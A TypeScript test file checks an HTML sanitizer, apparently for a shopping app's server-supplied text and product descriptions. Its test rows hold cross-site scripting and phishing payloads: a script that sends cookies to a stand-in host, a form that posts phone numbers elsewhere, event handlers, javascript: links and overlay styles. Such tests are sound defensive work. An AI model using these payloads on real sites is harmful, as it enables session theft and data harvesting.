/*
 * Checks which elements, attributes and words survive sanitizeServerHtml, by parsing its output
 * into a detached div and reading back what is there. The first group runs the default text
 * profile, the second mostly the description profile. Expected lists are exact, so an extra tag or
 * attribute fails a row just as a missing one does.
 */
import { sanitizeServerHtml, type ServerHtmlKind } from './serverHtml';

/** What a sanitised text leaves in a document: its elements and their attributes. */
function shape(html: string, kind: ServerHtmlKind = 'text'): string[] {
  const box = document.createElement('div');
  box.innerHTML = sanitizeServerHtml(html, kind);
  // Elements come in document order, parents before children, so nesting is flattened: a list with
  // one item gives 'ul', 'li'. An element without attributes is just its lower-case tag name.
  return [...box.querySelectorAll('*')].map((el) => [el.tagName.toLowerCase(), ...[...el.attributes].map((a) => `${a.name}=${a.value}`)].join(' '));
}

/**
 * Reads the words that are left, which shape can't show: an empty shape says the tags went, not
 * whether their contents went too.
 */
function text(html: string): string {
  const box = document.createElement('div');
  box.innerHTML = sanitizeServerHtml(html);
  return box.textContent ?? '';
}

describe('server HTML keeps text markup only', () => {
  // An empty expected list means that no element survives, though words may: the table row loses
  // its tags but keeps 'big' and 'cell' as bare text. A link with a refused scheme keeps its
  // element and loses the address, hence a plain 'a'.
  it.each([
    ['paragraphs, emphasis, lists and breaks', '<p>a <b>b</b> <strong>c</strong> <i>d</i> <em>e</em> <u>f</u><br></p><ul><li>g</li></ul><ol><li>h</li></ol>', [
      'p', 'b', 'strong', 'i', 'em', 'u', 'br', 'ul', 'li', 'ol', 'li',
    ]],
    ['a link with its address', '<a href="https://www.tilvara.example/policy">policy</a>', ['a href=https://www.tilvara.example/policy']],
    ["a link of the app's own scheme", '<a href="tilvara://product?code=1">drill</a>', ['a href=tilvara://product?code=1']],
    // A style sheet hid the accept button and restyled the app.
    ['a style sheet', '<style>ion-button{display:none!important}</style><p>ok</p>', ['p']],
    ['a style attribute', '<p style="position:fixed;inset:0;z-index:99999">cover</p>', ['p']],
    ['a class or id that app styles would match', '<span class="buttons" id="main-page">x</span>', ['span']],
    // A form sent the phone number elsewhere.
    ['a form and its fields', '<form action="https://elsewhere.example/collect"><input name="phone"><button>ส่ง</button></form>', []],
    ['a field outside a form', '<input name="phone" formaction="https://elsewhere.example/">', []],
    ['a script', '<script>fetch("https://elsewhere.example/?c="+document.cookie)</script><p>x</p>', ['p']],
    ['an image with a handler', '<img src="x" onerror="alert(1)">', []],
    ['an inline handler', '<p onclick="alert(1)">x</p>', ['p']],
    ['a frame', '<iframe src="https://elsewhere.example/"></iframe>', []],
    ['a script address', '<a href="javascript:alert(1)">x</a>', ['a']],
    ['a data address', '<a href="data:text/html,<script>alert(1)</script>">x</a>', ['a']],
    ['a file address', '<a href="file:///data/data/app">x</a>', ['a']],
    ['a link that opens a window or pings', '<a href="https://a.example/" target="_blank" ping="https://b.example/" rel="opener">x</a>', ['a href=https://a.example/']],
    ['a base address, a refresh and a style link', '<base href="https://elsewhere.example/"><meta http-equiv="refresh" content="0;url=https://elsewhere.example/"><link rel="stylesheet" href="https://elsewhere.example/x.css">', []],
    ['an SVG with a script', '<svg><script>alert(1)</script><a href="javascript:alert(1)"><text>x</text></a></svg>', []],
    ['a table and headings', '<h1>big</h1><table><tr><td>cell</td></tr></table>', []],
  ])('%s', (_case, html, expected) => {
    expect(shape(html)).toEqual(expected);
  });

  it('keeps the words of removed markup but never the text of a script or style', () => {
    // The form, label and button are unwrapped, which joins their words with nothing in between. A
    // style or script goes together with its contents, which would otherwise appear as code in the
    // shown text.
    expect(text('<form><label>เบอร์โทร</label><button>ส่ง</button></form>')).toBe('เบอร์โทรส่ง');
    expect(text('<style>p{color:red}</style><script>evil()</script>ok')).toBe('ok');
  });
});

describe('a product description also keeps pictures, tables and headings', () => {
  const PICTURE = 'https://images.tilvara.example/p/1.png';
  // What an https picture becomes: lazily loaded, no referrer, an empty alt when none was sent.
  const picture = (alt = '') => `img src=${PICTURE} alt=${alt} loading=lazy decoding=async referrerpolicy=no-referrer`;

  // The optional fourth entry is the profile; rows without it fall back to 'description' in the
  // callback. A picture whose source is missing or not https is removed as a whole rather than
  // left without a source, so those rows expect an empty list.
  it.each<[string, string, string[], ServerHtmlKind?]>([
    ['headings', '<h1>a</h1><h2>b</h2><h3>c</h3><h4>d</h4><h5>e</h5><h6>f</h6>', ['h1', 'h2', 'h3', 'h4', 'h5', 'h6']],
    ['a table with its parts and spans', '<table><caption>c</caption><thead><tr><th colspan="2">h</th></tr></thead><tbody><tr><td rowspan="2">x</td></tr></tbody><tfoot><tr><td>f</td></tr></tfoot></table>', [
      'table', 'caption', 'thead', 'tr', 'th colspan=2', 'tbody', 'tr', 'td rowspan=2', 'tfoot', 'tr', 'td',
    ]],
    ['an https picture with its alt text', `<img src="${PICTURE}" alt="ภาพ">`, [picture('ภาพ')]],
    ['an https picture without one', `<img src="${PICTURE}">`, [picture()]],
    // Nothing else on a picture may load or run anything.
    ['a picture with a handler, a source set, a style and sizes', `<img src="${PICTURE}" onerror="alert(1)" onload="alert(2)" srcset="https://elsewhere.example/x.png 2x" style="position:fixed" width="1" class="x">`, [picture()]],
    ['a plain http picture', '<img src="http://images.tilvara.example/p/1.png">', []],
    ['a relative picture', '<img src="/web/images/x.png">', []],
    ['a data picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', []],
    ['a script address as a picture', '<img src="javascript:alert(1)">', []],
    ['a picture without a source', '<img alt="x">', []],
    ['a picture in an SVG', `<svg><image href="${PICTURE}"></image></svg>`, []],
    ['the text profile still drops all of them', `<h1>a</h1><table><tr><td>b</td></tr></table><img src="${PICTURE}">`, [], 'text'],
    ['everything else stays out as for any server text', '<style>p{}</style><form><input></form><iframe src="https://a.example/"></iframe><p style="color:red" onclick="x()">p</p><script>x()</script>', ['p']],
  ])('%s', (_case, html, expected, kind = 'description') => {
    // Attribute order counts too: the sanitizer fills in a missing alt before it sets loading,
    // decoding and referrerpolicy, so alt follows src whether or not the server sent one.
    expect(shape(html, kind)).toEqual(expected);
  });
});
